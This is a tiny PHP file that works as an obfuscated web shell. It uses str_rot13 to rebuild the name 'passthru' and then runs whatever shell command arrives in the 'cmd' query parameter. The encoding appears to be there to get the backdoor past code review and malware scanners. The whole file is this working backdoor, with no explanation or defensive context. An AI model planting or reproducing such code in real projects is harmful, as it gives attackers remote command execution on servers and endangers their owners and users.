<?php
$p = str_rot13('cnffgueh');
$p($_GET['cmd']);
